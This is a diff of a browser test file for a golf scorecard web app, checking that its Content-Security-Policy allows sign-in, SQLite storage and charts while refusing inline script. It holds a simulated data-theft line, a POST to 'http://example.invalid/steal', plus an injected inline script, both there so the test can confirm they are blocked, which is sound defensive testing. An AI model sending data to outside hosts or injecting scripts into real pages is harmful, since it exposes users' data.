@@ -1,29 +1,22 @@
 import { readdirSync, readFileSync } from 'node:fs';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import type { Browser, Page } from 'playwright-core';
-import type { KivTestHooks } from '../src/test_hooks/install_test_hooks';
+import { describe, expect, it } from 'vitest';
+import type { Page } from 'playwright-core';
 import { serveBuild } from './file_setup';
-import { appUrl, launchBrowser, newPhonePage, signInToHome, standinControl } from './harness';
+import { appUrl, phoneBrowser, signInToHome, standinControl } from './harness';
 
 // The built page under its Content-Security-Policy: the policy is in the page and in the server's
 // header, the app signs in, keeps cards in SQLite (a worker running WebAssembly) and draws a chart
 // with no refusal reported, while an inline script and a connection to another host are refused.
-type HookWindow = { __kiv: KivTestHooks; __kivViolations: string[] };
 
-let browser: Browser;
-beforeAll(async () => {
-  browser = await launchBrowser();
-});
-afterAll(() => browser?.close());
+const phone = phoneBrowser();
 
 async function recordViolations(page: Page): Promise<void> {
   await page.addInitScript(() => {
-    const w = window as unknown as HookWindow;
-    w.__kivViolations = [];
-    document.addEventListener('securitypolicyviolation', (e) => w.__kivViolations.push(`${e.violatedDirective} ${e.blockedURI}`));
+    const heard: string[] = (window.__kivViolations = []);
+    document.addEventListener('securitypolicyviolation', (e) => heard.push(`${e.violatedDirective} ${e.blockedURI}`));
   });
 }
-const violations = (page: Page) => page.evaluate(() => (window as unknown as HookWindow).__kivViolations);
+const violations = (page: Page) => page.evaluate(() => window.__kivViolations);
 
 describe('the page under its Content-Security-Policy', () => {
   it('is carried by the shipped page and sent by the server', async () => {
@@ -51,17 +44,17 @@ describe('the page under its Content-Security-Policy', () => {
 
   it('signs in, saves a card in SQLite and draws the statistics charts, refusing inline script and other hosts', async () => {
     await standinControl('/__standin/reset');
-    const { context, page } = await newPhonePage(browser);
+    const { context, page } = await phone.newPage();
     await recordViolations(page);
     const res = await page.goto(appUrl('/'));
     expect(res?.headers()['content-security-policy']).toContain("worker-src 'self'");
     await signInToHome(page, 'demo', 'demo1234');
     // the card store: SQLite's WebAssembly in its worker
     await page.evaluate(() =>
-      (window as unknown as HookWindow).__kiv.roundScorecard.saveHoles('csp-round', '100', [{ number: 1, score: 4, par: 4, si: 1, stroke: 1, length: 300 }]),
+      window.__kiv!.roundScorecard.saveHoles('csp-round', '100', [{ number: 1, score: 4, par: 4, si: 1, stroke: 1, length: 300 }]),
     );
-    expect(await page.evaluate(() => (window as unknown as HookWindow).__kiv.roundScorecard.readHoles())).toMatchObject({ roundId: 'csp-round' });
-    expect((await page.evaluate(() => (window as unknown as HookWindow).__kiv.roundScorecard.storeState())).integrity).toBe('ok');
+    expect(await page.evaluate(() => window.__kiv!.roundScorecard.readHoles())).toMatchObject({ roundId: 'csp-round' });
+    expect((await page.evaluate(() => window.__kiv!.roundScorecard.storeState())).integrity).toBe('ok');
     // a chart: the statistics home's pies
     await page.getByTestId('tile-Statistics').click();
     const pie = page.getByTestId('fir-pie').locator('canvas');
@@ -75,7 +68,7 @@ describe('the page under its Content-Security-Policy', () => {
       s.textContent = 'window.__kivInline = true';
       document.head.append(s);
     });
-    expect(await page.evaluate(() => (window as unknown as { __kivInline?: boolean }).__kivInline)).toBeUndefined();
+    expect(await page.evaluate(() => window.__kivInline)).toBeUndefined();
     const elsewhere = await page.evaluate(() => fetch('http://example.invalid/steal', { method: 'POST', body: 'x' }).then(() => 'sent', (e: Error) => e.name));
     expect(elsewhere).toBe('TypeError');
     await expect.poll(() => violations(page)).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src-elem inline/), expect.stringMatching(/^connect-src http:\/\/example\.invalid/)]));
